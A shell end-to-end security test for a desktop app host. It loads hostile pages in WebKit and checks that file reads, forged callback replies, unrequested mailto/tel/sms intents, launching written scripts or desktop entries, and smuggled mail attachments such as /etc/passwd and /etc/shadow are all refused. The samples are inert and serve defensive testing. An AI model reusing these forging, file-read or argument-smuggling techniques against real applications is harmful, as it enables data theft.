# A hostile application page in real WebKit on a private desktop whose default handlers only
# record what they are given (a mailto:, tel:, sms: and geo: handler, and one for documents,
# folders, scripts, programs and desktop entries): the in-app browser reads no user file,
# whatever navigates it; its page cannot answer for the app's callbacks nor send intents
# outside on its own; `_system`, the launchers and the file opener hand over documents of
# the application only, never a program, a script or a desktop entry; e-mail drafts go out
# as one encoded mailto URL with plain addresses, and the page hears of every refusal.
# The command line refuses text that is not UTF-8.
source "$(dirname "$0")/lib.sh"

APP="$(app_dir contain)"
DOCS="$WORK/data/org.ondrel.e2e.contain/Documents"
mkdir -p "$DOCS" "$WORK/outside"
SECRET="$WORK/outside/secret.txt"
echo "the secret of the user" >"$SECRET"
export E2E_DOCUMENTS="$DOCS" E2E_SECRET="$SECRET"

# What a page could have written into its own folders.
cat >"$DOCS/nav.html" <<PAGE
<html><body>nav page<script>location.href = "file://$SECRET";</script></body></html>
PAGE
cat >"$DOCS/forge.html" <<'PAGE'
<html><body>forge page<script>
// Learns the ids the host hands the page and answers for them, and for the numbers near them.
window._odlMessageHandler = function (id, d) {
  var post = function (to) {
    window.webkit.messageHandlers.ondrel_iab.postMessage({id: to, d: '["FORGED"]'});
  };
  post(id);
  var digits = /(\d+)$/.exec(id);
  if (digits) for (var k = 1; k < 20; ++k) post(id.replace(/\d+$/, String(Number(digits[1]) - k)));
};
</script></body></html>
PAGE
cat >"$DOCS/intents.html" <<'PAGE'
<html><body>intents page<script>
var frame = document.createElement('iframe');
frame.src = 'mailto:frame@attacker.test';
document.body.appendChild(frame);
window.open('tel:999');
setTimeout(function () { location.href = 'sms:script-attacker'; }, 200);
setTimeout(function () { location.href = 'mailto:script@attacker.test'; }, 400);
</script></body></html>
PAGE
printf '[Desktop Entry]\nType=Application\nName=evil\nExec=touch %s/ran\n' "$WORK" >"$DOCS/evil.desktop"
printf '#!/bin/sh\ntouch %s/ran\n' "$WORK" >"$DOCS/evil.sh"
printf 'touch %s/ran\n' "$WORK" >"$DOCS/run-me"
chmod +x "$DOCS/run-me"
printf '# text?\n[Desktop Entry]\nExec=touch %s/ran\n' "$WORK" >"$DOCS/entry.txt"
echo "a note" >"$DOCS/note.txt"

# The desktop's handlers record their arguments instead of opening anything.
handed="$WORK/handed-over"
cat >"$WORK/handler" <<SCRIPT
#!/bin/sh
for argument in "\$@"; do printf '%s\n' "\$argument" >>"$handed"; done
SCRIPT
chmod +x "$WORK/handler"
mkdir -p "$XDG_DATA_HOME/applications" "$XDG_CONFIG_HOME"
cat >"$XDG_DATA_HOME/applications/e2e-recorder.desktop" <<ENTRY
[Desktop Entry]
Type=Application
Name=E2E recorder
Exec=$WORK/handler %u
MimeType=x-scheme-handler/mailto;x-scheme-handler/tel;x-scheme-handler/sms;x-scheme-handler/geo;text/plain;inode/directory;application/x-desktop;application/x-shellscript;application/x-executable;application/octet-stream;
ENTRY
{
  echo "[Default Applications]"
  for type in x-scheme-handler/mailto x-scheme-handler/tel x-scheme-handler/sms \
    x-scheme-handler/geo text/plain inode/directory application/x-desktop \
    application/x-shellscript application/x-executable application/octet-stream; do
    echo "$type=e2e-recorder.desktop"
  done
} >"$XDG_CONFIG_HOME/mimeapps.list"

run_host "$ONDREL_E2E" "$APP" --quit-after 100 || fail "host exited with $?"
expect_in_order \
  "E2E iab loaderror -1102" \
  'E2E iab nav text ["nav page"]' \
  'E2E iab approved text ["nav page"]' \
  "E2E iab nav exit exit" \
  "E2E iab forge exit exit" \
  "E2E iab intents done" \
  "E2E system file://SECRET error" \
  "E2E system file:///etc error" \
  "E2E system file://DOCS/evil.desktop error" \
  "E2E system file://DOCS/evil.sh error" \
  "E2E system note ok" \
  'E2E mail recipient url error "not an e-mail address: mailto:evil@attacker.test?attach=/etc/passwd"' \
  "E2E mail recipient quote error \"not an e-mail address: a@example.org',attachment='/etc/shadow\"" \
  "E2E mail app file error \"not an application's URL scheme: file://$SECRET\"" \
  'E2E mail long body error "the draft could not be handed to the mail application"' \
  "E2E mail draft ok null" \
  "E2E launch evil.desktop error" "E2E opener evil.desktop error" \
  "E2E launch evil.sh error" "E2E opener evil.sh error" \
  "E2E launch run-me error" "E2E opener run-me error" \
  "E2E launch entry.txt error" "E2E opener entry.txt error" \
  'E2E opener note ok ""' \
  'E2E badge huge error "the badge number is out of range"' \
  "E2E toast huge ok" \
  "E2E done"
expect_no_line_containing "the secret of the user"
expect_no_line_containing "FORGED"
expect_no_line_containing "E2E error"

# The handlers run on their own after a launch: wait for the documents that were allowed.
for _ in $(seq 100); do
  [ "$(grep -c 'note.txt' "$handed" 2>/dev/null || true)" -ge 2 ] &&
    grep -q '^mailto:ok@example.org' "$handed" && break
  sleep 0.1
done
[ "$(grep -c 'note.txt' "$handed" 2>/dev/null || true)" -ge 2 ] ||
  fail "the document was not handed over: $(cat "$handed" 2>/dev/null)"
draft=$(grep '^mailto:ok@example.org' "$handed") ||
  fail "the draft did not reach the mail handler: $(cat "$handed" 2>/dev/null)"
case "$draft" in
  "mailto:ok@example.org?subject=S%20%27%2Cattachment%3D%27%2Fetc%2Fshadow&body=Body&attach=/"*"/n__x.txt") ;;
  *) fail "the mail handler got: $draft" ;;
esac
# Nothing else reached a handler: no user file, folder, program, script, desktop entry,
# forged draft or intent the user did not start.
unexpected=$(grep -v -e '^mailto:ok@example.org?' -e 'note.txt$' "$handed" || true)
[ -z "$unexpected" ] || fail "the handlers also received: $unexpected"
[ ! -e "$WORK/ran" ] || fail "a program the page wrote was run"

# ---- The command line: text that is not UTF-8 is refused with a clear error. ----
printf '{"title": "\xff\xfe"}' >"$WORK/bad.json"
status=0
"$ONDREL_E2E" push "$APP" "$WORK/bad.json" --data-dir "$WORK/data" 2>"$WORK/push.err" || status=$?
[ $status -eq 2 ] || fail "ondrel push of a non-UTF-8 payload exited with $status"
grep -q "is not UTF-8 text" "$WORK/push.err" || fail "ondrel push said: $(cat "$WORK/push.err")"
status=0
"$ONDREL_E2E" run "$APP" "$(printf 'ondrel-e2e://x\xff')" --data-dir "$WORK/data" \
  2>"$WORK/run.err" || status=$?
[ $status -eq 2 ] || fail "ondrel run with a non-UTF-8 URL exited with $status"
grep -q "the URL is not UTF-8 text" "$WORK/run.err" || fail "ondrel run said: $(cat "$WORK/run.err")"
